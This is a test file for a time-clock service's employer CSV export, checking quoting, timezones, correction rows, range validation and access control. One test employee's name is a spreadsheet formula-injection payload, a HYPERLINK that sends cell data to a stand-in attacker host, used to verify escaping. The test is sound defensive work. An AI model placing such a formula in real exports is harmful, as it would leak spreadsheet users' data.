// The employer's CSV export of the record: RFC 4180 (read back here by a
// reader of its own), UTF-8 with a byte order mark, one line per entry in NSR
// order with its columns, corrections naming the receipt they replace, names
// kept from running as formulas, the range checked; over the demo data too.

import { seedDemo } from '../src/seed';
import type { CorrectionJson } from '../src/store';
import { addEmployerStaff, call, employerLogin, makeHarness, send, type ErrorBody, type Harness } from './helpers';

/**
 * The order is relied on beyond the header check: the demo test picks columns by position, such as
 * r[2] for the name, r[8] for the source and r[10] for the hash, so a moved column means new
 * indexes there.
 */
const HEADER = [
  'NSR',
  'Receipt number',
  'Employee',
  'CPF',
  'Type',
  'Local date',
  'Local time',
  'Zone',
  'Source',
  'Corrected entry',
  'Hash',
];

/** RFC 4180 read strictly: CR LF after every record, quoted fields with doubled quotes, nothing else special. */
function readCsv(text: string): string[][] {
  // `i` is the next unread character. A pass of the loop takes one field and the separator after
  // it, so `a,"b""c"` followed by CR LF gives one record holding a and b"c.
  const records: string[][] = [];
  let fields: string[] = [];
  let i = 0;
  while (i < text.length) {
    let field = '';
    if (text[i] === '"') {
      i += 1;
      for (;;) {
        // Copies up to the next quote, then looks one character further: a second quote stands for
        // a literal one and the field goes on, anything else means the quote just passed was the
        // closing one.
        const q = text.indexOf('"', i);
        if (q < 0) throw new Error('unclosed quote');
        field += text.slice(i, q);
        i = q + 1;
        if (text[i] !== '"') break;
        field += '"';
        i += 1;
      }
    } else {
      // An empty field gives `end` 0, so `i` stays put and '' is pushed. Without a stop character
      // the rest of the text becomes the field, and the separator check below then throws.
      const end = text.slice(i).search(/[,\r\n"]/);
      field = end < 0 ? text.slice(i) : text.slice(i, i + end);
      i += field.length;
      if (text[i] === '"') throw new Error(`a quote inside an unquoted field at ${i}`);
    }
    fields.push(field);
    if (text[i] === ',') i += 1;
    else if (text.startsWith('\r\n', i)) {
      records.push(fields);
      fields = [];
      i += 2;
    } else throw new Error(`expected , or CR LF at ${i}`);
  }
  // Reached with fields pending when the text stops right after a comma; a text that stops right
  // after a field has already thrown in the loop.
  if (fields.length > 0) throw new Error('the last record has no CR LF');
  return records;
}

/**
 * Reads the raw bytes because `text()` of a fetch response, which `send` uses, drops a leading
 * byte order mark. Here the mark stays as the first character of `text`, and callers cut it off
 * with slice(1) before parsing.
 */
async function download(h: Harness, query: string, token: string) {
  const res = await fetch(`${h.url}/api/employer/exports/entries.csv?${query}`, { headers: { authorization: `Bearer ${token}` } });
  const bytes = Buffer.from(await res.arrayBuffer());
  return { status: res.status, headers: res.headers, bytes, text: bytes.toString('utf8') };
}

describe('the entries CSV', () => {
  let h: Harness;
  let manager: string;
  // A new service for each test starts the numbering afresh, which the receipt numbers written out
  // in the first test depend on.
  beforeEach(async () => {
    h = await makeHarness({ now: '2026-03-10T12:00:00.000Z' });
    const staff = await addEmployerStaff(h);
    manager = await employerLogin(h, staff.manager.email);
  });
  afterEach(() => h.close());

  test('quoted as RFC 4180 asks, names kept from being formulas, each entry’s local time in its zone, a correction naming what it replaced', async () => {
    const employee = (name: string, email: string, cpf: string | null = null) =>
      h.store.tenants.createEmployee({ tenantId: h.tenant.id, email, name, passwordHash: 'x', cpf });
    // The name mixes a comma, quotes and U+2028, a Unicode line separator that must not end a CSV
    // record. The CPF is stored as bare digits and expected back as 529.982.247-25.
    const quoted = await employee('Souza, Ana "Aninha"\u2028Júnior', 'q@example.com', '52998224725');
    const formula = await employee('=HYPERLINK("http://evil.example/?"&A1,"open")', 'f@example.com');
    const plus = await employee('+5511999999999', 'p@example.com');
    const minus = await employee('-1+1', 'm@example.com');
    const at = await employee('@SUM(A1)', 'a@example.com');
    // Entry times are in microseconds, hence the milliseconds of Date.parse times 1000. `over` is
    // spread last so that it can replace the zone and the source.
    const record = (employeeId: string, iso: string, over: Record<string, unknown> = {}) =>
      h.store.entries.record({
        tenantId: h.tenant.id,
        employeeId,
        type: 'clock_in',
        effectiveAt: Date.parse(iso) * 1000,
        timezone: 'America/Sao_Paulo',
        source: 'online',
        ...over,
      });
    // 23:59:59 on 28 February in São Paulo: the day before the range.
    await record(h.ana.id, '2026-03-01T02:59:59.000Z');
    // Gets NSR 2, since Ana's punch above took 1 although it falls outside the exported range. The
    // id is kept for the correction to point at.
    const first = await record(quoted.id, '2026-03-02T11:00:00.000Z');
    // 12:00 UTC is 08:00 in Manaus (UTC-4), the same local time as the punch before it at 11:00
    // UTC in São Paulo (UTC-3), so a export using one zone for both rows would show up.
    await record(formula.id, '2026-03-02T12:00:00.000Z', { timezone: 'America/Manaus', source: 'offline_sync' });
    await record(plus.id, '2026-03-02T13:00:00.000Z', { timezone: 'Mars/Olympus_Mons' });
    await record(minus.id, '2026-03-02T14:00:00.000Z');
    await record(at.id, '2026-03-02T15:00:00.000Z');
    // Another tenant's entry in the same days is not theirs to see.
    await h.store.entries.record({
      ...{ tenantId: h.otherTenant.id, employeeId: h.dora.id },
      type: 'clock_in',
      effectiveAt: Date.parse('2026-03-02T12:00:00.000Z') * 1000,
      timezone: 'America/New_York',
      source: 'online',
    });
    // Moves the 08:00 punch to 07:30 (10:30 UTC) without removing it: both rows are expected in
    // the export. The correction is seventh in the chain but uses up no NSR, so Carla's later
    // punch still gets 7.
    const correction = await call<{ correction: CorrectionJson }>(
      h,
      'POST',
      '/api/employer/corrections',
      {
        employeeId: quoted.id,
        correctsEntryId: first.entryId,
        type: 'clock_in',
        effectiveAt: '2026-03-02T10:30:00.000Z',
        reason: 'Came in at 07:30',
      },
      manager,
    );
    expect(correction.status).toBe(201);
    // The last second of the range (31 March, 23:59:59 in São Paulo), recorded after the correction.
    await record(h.carla.id, '2026-04-01T02:59:59.000Z');

    const res = await download(h, 'from=2026-03-01&to=2026-03-31', manager);
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe('text/csv; charset=utf-8');
    expect(res.headers.get('content-disposition')).toBe('attachment; filename="entries-2026-03-01-to-2026-03-31.csv"');
    expect(res.headers.get('cache-control')).toBe('no-store');
    expect([...res.bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const text = res.text.slice(1);
    // Checked on the raw text because `readCsv` undoes the quoting, and the parsed rows could no
    // longer show how the field was written.
    expect(text).toContain('"Souza, Ana ""Aninha""\u2028Júnior"');
    const [header, ...rows] = readCsv(text);
    expect(header).toEqual(HEADER);
    // The expected hash is read from the stored receipt, so the test shows that the export copies
    // it, not how it is computed.
    const hashOf = async (receiptNumber: string) =>
      (await h.store.db.get<{ hash: string }>('SELECT hash FROM receipts WHERE receipt_number = ?', [receiptNumber]))!.hash;
    // A punch's NSR names its receipt; a correction has no NSR of the register, and its receipt names its place in the chain.
    const line = async (
      nsr: number | `C${number}`,
      name: string,
      cpf: string,
      date: string,
      time: string,
      zone: string,
      source: string,
      corrected = '',
    ) => {
      // 2 becomes ACM-2026-000002; 'C7' loses its letter, is padded and becomes ACM-2026-C000007,
      // with an empty NSR column. ACM is the receipt prefix of the harness's tenant.
      const receiptNumber =
        typeof nsr === 'number' ? `ACM-2026-${String(nsr).padStart(6, '0')}` : `ACM-2026-C${nsr.slice(1).padStart(6, '0')}`;
      return [
        typeof nsr === 'number' ? String(nsr) : '',
        receiptNumber,
        name,
        cpf,
        'clock_in',
        date,
        time,
        zone,
        source,
        corrected,
        await hashOf(receiptNumber),
      ];
    };
    const SP = 'America/Sao_Paulo';
    // Comparing the whole list also proves what is left out: Ana's punch from before the range and
    // the other tenant's would appear as extra rows. Names starting with =, +, - or @ are expected
    // behind an apostrophe.
    expect(rows).toEqual([
      await line(2, 'Souza, Ana "Aninha"\u2028Júnior', '529.982.247-25', '2026-03-02', '08:00:00', SP, 'online'),
      await line(3, `'=HYPERLINK("http://evil.example/?"&A1,"open")`, '', '2026-03-02', '08:00:00', 'America/Manaus', 'offline'),
      // A zone this service's database does not know: the company's, named in the zone column.
      await line(4, "'+5511999999999", '', '2026-03-02', '10:00:00', SP, 'online'),
      await line(5, "'-1+1", '', '2026-03-02', '11:00:00', SP, 'online'),
      await line(6, "'@SUM(A1)", '', '2026-03-02', '12:00:00', SP, 'online'),
      await line(
        'C7',
        'Souza, Ana "Aninha"\u2028Júnior',
        '529.982.247-25',
        '2026-03-02',
        '07:30:00',
        SP,
        'manual_adjustment',
        'ACM-2026-000002',
      ),
      await line(7, 'Carla', '', '2026-03-31', '23:59:59', SP, 'online'),
    ]);

    // In Portuguese on request: the header only; the values are the same codes.
    const pt = await download(h, 'from=2026-03-02&to=2026-03-02&lang=pt-BR', manager);
    const [ptHeader, ...ptRows] = readCsv(pt.text.slice(1));
    expect(ptHeader.slice(1, 3)).toEqual(['Número do comprovante', 'Empregado']);
    // 2 March holds the first six rows, the correction among them because it is filed under its
    // own effective date; Carla's punch on the 31st drops out.
    expect(ptRows).toEqual(rows.slice(0, 6));
  });

  test('the range is checked; a range without entries is the header alone; no token, an employee’s: 401', async () => {
    // 30 February has the right form but is no date, while 2026-3-1 is a date in the wrong form. 9
    // March 2025 to 10 March 2026 is 367 days with both ends counted, one over the limit.
    const cases: [string, string][] = [
      ['from=2026-03-10&to=2026-03-09', 'from must not be later than to.'],
      ['from=2026-02-30&to=2026-03-09', 'from and to must be dates as yyyy-MM-dd, for example 2026-03-01.'],
      ['from=2026-3-1&to=2026-03-09', 'from and to must be dates as yyyy-MM-dd, for example 2026-03-01.'],
      ['from=2025-03-09&to=2026-03-10', 'An export can cover at most 366 days.'],
      ['from=2026-03-01', "Invalid request: querystring must have required property 'to'"],
      ['from=2026-03-01&to=2026-03-02&lang=fr', 'Invalid request: querystring/lang must be equal to one of the allowed values'],
    ];
    for (const [query, error] of cases)
      expect(await call<ErrorBody>(h, 'GET', `/api/employer/exports/entries.csv?${query}`, undefined, manager)).toMatchObject({
        status: 400,
        body: { error },
      });
    // The longest range allowed: 1 March 2027 to 29 February 2028 is exactly 366 days, both ends
    // included.
    const leapYear = await download(h, 'from=2027-03-01&to=2028-02-29', manager);
    expect([leapYear.status, leapYear.text]).toEqual([200, `\uFEFF${HEADER.join(',')}\r\n`]);
    const employee = await call<{ token: string }>(h, 'POST', '/api/auth/login', { email: 'ana@example.com', password: 'correct horse' });
    // The second token comes from a successful employee sign-in, so its refusal shows that a
    // working session of the other kind does not open the employer API.
    for (const token of [undefined, employee.body.token])
      expect(
        (
          await send(
            h,
            'GET',
            '/api/employer/exports/entries.csv?from=2026-03-01&to=2026-03-31',
            token ? { headers: { authorization: `Bearer ${token}` } } : {},
          )
        ).status,
      ).toBe(401);
  });

  test('over the demo data: every entry of the tenant once, in chain order, the corrections naming the receipts they replace', async () => {
    await seedDemo(h.store);
    // Signs in by hand because `employerLogin` sends the harness's own password, which the seeded
    // manager does not have.
    const demoManager = await call<{ token: string }>(h, 'POST', '/api/employer/login', {
      email: 'manager@demo.veltaro.app',
      password: 'demo1234',
    });
    const res = await download(h, 'from=2026-01-01&to=2026-12-31', demoManager.body.token);
    const [header, ...rows] = readCsv(res.text.slice(1));
    expect(header).toEqual(HEADER);
    // The outer join keeps punches, which correct nothing, with a null `corrected`. The order is
    // by `seq` because corrections have no NSR to sort on. No dates are filtered, so a seeded
    // entry outside 2026 would break the comparison below.
    const receipts = await h.store.db.all<{ nsr: number | null; receipt_number: string; hash: string; corrected: string | null }>(
      `SELECT r.nsr, r.receipt_number, r.hash, c.receipt_number AS corrected
         FROM receipts r JOIN entries e ON e.id = r.entry_id LEFT JOIN receipts c ON c.entry_id = e.corrects_entry_id
        WHERE r.tenant_id = 'ten_demo' ORDER BY r.seq`,
    );
    // Without a minimum, the row comparison would also pass on two empty lists.
    expect(receipts.length).toBeGreaterThan(50);
    expect(rows.map((r) => [r[0], r[1], r[9], r[10]])).toEqual(
      receipts.map((r) => [r.nsr === null ? '' : String(r.nsr), r.receipt_number, r.corrected ?? '', r.hash]),
    );
    // Makes sure the seed holds at least one correction that names a receipt; whether the receipts
    // named are the right ones is settled by the comparison above.
    const corrections = rows.filter((r) => r[8] === 'manual_adjustment');
    expect(corrections.map((r) => r[9] !== '')).toEqual(expect.arrayContaining([true]));
    expect(new Set(rows.map((r) => r[2]))).toEqual(new Set(['Ana Souza', 'Carla Mendes']));
    expect(rows.every((r) => r.length === HEADER.length && /^\d{4}-\d{2}-\d{2}$/.test(r[5]) && /^\d{2}:\d{2}:\d{2}$/.test(r[6]))).toBe(
      true,
    );
  });
});
